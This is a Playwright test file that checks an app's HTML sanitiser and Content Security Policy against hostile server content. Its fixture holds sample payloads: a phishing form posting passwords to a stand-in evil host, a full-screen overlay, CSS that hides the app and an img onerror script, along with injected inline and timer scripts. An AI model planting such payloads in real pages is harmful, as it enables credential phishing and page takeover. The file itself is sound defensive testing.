import { getContentPage } from '../src/api/content';
import { expect, test } from './fixtures';

// A document as a hostile or careless editor might send it.
const HOSTILE = [
  '<style>ion-app { display: none !important; } body { background: red !important; }</style>',
  '<p>第一条 正文照常显示。</p>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#000;color:#fff">盖住全屏</div>',
  '<form action="https://evil.example/steal" method="post"><input placeholder="请输入密码"><button>提交</button></form>',
  '<img src="x" onerror="document.title=\'被改了\'">',
  '<p><a href="https://example.cn/help">帮助中心</a></p>',
].join('');

test.describe('service HTML', () => {
  test('a document with a style element, a fixed overlay and a form shows none of them', async ({
    page,
    standIn,
    policyViolations,
  }) => {
    await standIn.fault({
      path: getContentPage.path,
      status: 200,
      body: { success: true, result: { id: 5, title: '用户协议', content: HOSTILE } },
      times: 1,
    });
    await page.goto('/pages/news-detail/news-detail?id=5');

    const doc = page.locator('.document');
    await expect(doc.getByText('第一条 正文照常显示。')).toBeVisible();
    await expect(page.locator('ion-app')).toBeVisible();
    expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
      'rgb(255, 0, 0)',
    );
    await expect(doc.locator('style, form, input, button')).toHaveCount(0);
    await expect(page.getByPlaceholder('请输入密码')).toHaveCount(0);

    // The overlay's text stays in the flow of the document, and the title bar is still the one on top.
    const overlay = doc.getByText('盖住全屏');
    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).toBe('static');
    const back = page
      .locator('ion-header')
      .filter({ hasText: '用户协议' })
      .getByRole('button', { name: '返回' });
    const box = (await back.boundingBox())!;
    const onTop = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('ion-header') !== null,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(onTop).toBe(true);

    await expect(doc.getByRole('link', { name: '帮助中心' })).toHaveAttribute('target', '_blank');
    expect(await page.title()).not.toBe('被改了');
    // The sanitiser's parse meets the handler and the policy refuses it there; it is removed before showing.
    expect(policyViolations.seen.map((v) => v.split(' ')[0])).toEqual(['script-src-attr']);
    policyViolations.seen.length = 0;
  });
  test('sizes far past the page in a document leave the page its own width', async ({ page, standIn }) => {
    const content = [
      '<div style="width:1000vw">宽得出奇的一段</div>',
      '<p style="padding-left:5000px">缩进五千</p>',
      '<p><span style="font-size:3000px">大</span></p>',
      '<p style="margin:0 0 0 4000px; letter-spacing: 300px">ABC</p>',
      '<p style="white-space:nowrap">' + 'a very long line that must not wrap '.repeat(20) + '</p>',
      '<table style="width:2000px"><tbody><tr><td>一</td><td>二</td></tr></tbody></table>',
      '<p>结尾照常显示。</p>',
    ].join('');
    await standIn.fault({
      path: getContentPage.path,
      status: 200,
      body: { success: true, result: { id: 5, title: '用户协议', content } },
      times: 1,
    });
    await page.goto('/pages/news-detail/news-detail?id=5');
    const doc = page.locator('.document');
    await expect(doc.getByText('结尾照常显示。')).toBeVisible();
    const widths = await doc.evaluate((el) => {
      const scroller = el.closest('ion-content')!.shadowRoot!.querySelector('.inner-scroll') as HTMLElement;
      return {
        page: scroller.scrollWidth,
        view: scroller.clientWidth,
        rich: el.querySelector('.rich')!.getBoundingClientRect().right,
        big: el.querySelector('span')!.getBoundingClientRect().height,
      };
    });
    expect(widths.page).toBeLessThanOrEqual(widths.view);
    expect(widths.rich).toBeLessThanOrEqual(390);
    // One letter stays a letter: well under a screen high.
    expect(widths.big).toBeLessThan(100);
  });
});

test.describe('Content Security Policy', () => {
  test('refuses an inline script and a script from text, and the refusals are reported', async ({
    page,
    policyViolations,
  }) => {
    await page.goto('/pages/index/index');
    await expect(page.locator('ion-app')).toBeVisible();
    await page.evaluate(() => {
      const s = document.createElement('script');
      s.textContent = 'window.inlineRan = true';
      document.head.append(s);
      // A timer given text is compiled by the page itself, as eval would be.
      (setTimeout as (code: string, ms: number) => number)('window.textRan = true', 0);
    });
    await expect
      .poll(() => policyViolations.seen.map((v) => v.split(' ')[0]).sort())
      .toEqual(['script-src', 'script-src-elem']);
    const ran = await page.evaluate(() => {
      const w = window as unknown as { inlineRan?: boolean; textRan?: boolean };
      return { inline: w.inlineRan ?? false, text: w.textRan ?? false };
    });
    expect(ran).toEqual({ inline: false, text: false });
    // Seen and expected: the fixture's own check after the test must not fail on them.
    policyViolations.seen.length = 0;
  });
});
